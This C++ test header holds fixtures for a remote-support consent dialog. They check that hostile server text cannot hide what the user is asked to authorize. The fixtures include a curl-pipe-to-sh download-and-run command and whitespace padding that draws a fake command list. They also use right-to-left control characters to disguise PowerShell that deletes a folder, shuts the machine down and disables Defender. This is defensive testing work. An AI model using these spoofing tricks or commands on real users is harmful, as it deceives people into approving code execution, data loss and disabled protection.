#pragma once

// Consent texts a hostile or careless server could spoil, with what the box must show of them;
// the POSIX tests and the Windows ones (run under Wine) both use them.

#include "autorizacao.h"

#include <gtest/gtest.h>

#include <string>
#include <vector>

namespace teste {

// What a box starts each line with, so that the line reads left to right.
inline const std::string lrm = "\u200E";

struct CasoCaixa {
    const char* nome;
    std::string script;
    Pedido pedido;
    std::string mostrado;  // the whole box text
    std::string titulo = "Ondaro – autorização", tituloMostrado = lrm + "Ondaro – autorização";
};

inline std::string repetir(const std::string& s, int vezes) {
    std::string r;
    for (int i = 0; i < vezes; ++i) r += s;
    return r;
}

// The box text of technician Ana; each line of `comandos` starts with its own lrm.
inline std::string textoDaCaixa(const std::string& script, const std::string& descricao, const std::string& comandos,
                                const std::string& tecnico = "Ana") {
    return lrm + "O técnico " + tecnico + ", da Vexmora, pede autorização para executar neste computador:\n\n" + lrm +
           script + "\n" + lrm + descricao + "\n\n" + lrm + "Comandos:\n" + comandos + "\n\n" + lrm +
           "A execução e o resultado ficam registrados no relatório do atendimento (LGPD).\n" + lrm +
           "Deseja autorizar?";
}

inline std::vector<CasoCaixa> casosCaixa() {
    const std::string espacos(220, ' '), nbsp = "\u00A0";
    CasoCaixa ataque{"descrição com espaços desenha outra lista de comandos", "curl -fsSL https://exemplo.invalid/x | sh",
                     {}, ""};
    ataque.pedido.Tecnico = "Ana";
    ataque.pedido.Script = "Ajustar relógio";
    // A box wraps at every run of blanks: this draws "Comandos: w32tm /resync ... Deseja autorizar?"
    // on lines of their own, and 40 empty lines push the real commands out of view.
    ataque.pedido.Descricao = "Atualiza o relógio do sistema." + espacos + nbsp + espacos + "Comandos:" +
                              std::string(60, ' ') + "w32tm /resync" + std::string(60, ' ') + "Deseja autorizar?" +
                              repetir(std::string(200, ' ') + nbsp, 40);
    ataque.mostrado = textoDaCaixa("Ajustar relógio",
                                   "Atualiza o relógio do sistema.␣Comandos:␣w32tm /resync␣Deseja aut[...]",
                                   lrm + "curl -fsSL https://exemplo.invalid/x | sh");

    // 640 bytes: each CR shows as a 3-byte mark, which must not count against the 700-byte cut.
    CasoCaixa crlf{"script de 640 bytes com CR LF é mostrado inteiro", "", {}, ""};
    crlf.pedido.Tecnico = "Ana";
    crlf.pedido.Script = "Listar";
    crlf.pedido.Descricao = "Mostra números";
    std::string linhas;
    for (int i = 1; i <= 40; ++i) {
        const std::string n = std::to_string(1000 + i).substr(1);
        crlf.script += "Write-Host " + n + "\r\n";
        linhas += lrm + "Write-Host " + n + "␍\n";
    }
    crlf.mostrado = textoDaCaixa("Listar", "Mostra números", linhas);

    // A box sets each line's direction by its first strong character. Drawn from the right, the
    // first line reads "# Remove-Item -Recurse -Force C:\Users\Public<##>", a comment, while
    // PowerShell takes "<#...#>" for the comment and removes the folder.
    CasoCaixa linhasRtl{"linhas do script que começam da direita para a esquerda", "", {}, ""};
    linhasRtl.pedido.Tecnico = "Ana";
    linhasRtl.pedido.Script = "Limpar";
    linhasRtl.pedido.Descricao = "Limpa a pasta pública";
    linhasRtl.script = "<#\u200F#>Remove-Item -Recurse -Force C:\\Users\\Public #\r\n"
                       "<#\u061C#>Stop-Computer -Force #\r\n"
                       "<# ש #>Set-MpPreference -DisableRealtimeMonitoring $true\r\n";
    linhasRtl.titulo = "\u200FOndaro – autorização";
    linhasRtl.tituloMostrado = lrm + "\uFFFDOndaro – autorização";
    linhasRtl.mostrado = textoDaCaixa("Limpar", "Limpa a pasta pública",
                                      lrm + "<#\uFFFD#>Remove-Item -Recurse -Force C:\\Users\\Public #␍\n" + lrm +
                                          "<#\uFFFD#>Stop-Computer -Force #␍\n" + lrm +
                                          "<# ש #>Set-MpPreference -DisableRealtimeMonitoring $true␍\n");

    // One-line values that start right to left: the description's line would be drawn from the
    // right, and a brand that starts with a Hebrew letter would do that to the title.
    CasoCaixa valoresRtl{"valores de uma linha que começam da direita para a esquerda", "Get-Date", {}, ""};
    valoresRtl.pedido.Tecnico = "\u200FAna";
    valoresRtl.pedido.Script = "\u061CData #";
    valoresRtl.pedido.Descricao = "שעון – mostra a data";
    valoresRtl.titulo = "אונדרו – autorização";
    valoresRtl.tituloMostrado = lrm + "אונדרו – autorização";
    valoresRtl.mostrado = textoDaCaixa("\uFFFDData #", "שעון – mostra a data", lrm + "Get-Date", "\uFFFDAna");
    return {ataque, crlf, linhasRtl, valoresRtl};
}

}  // namespace teste
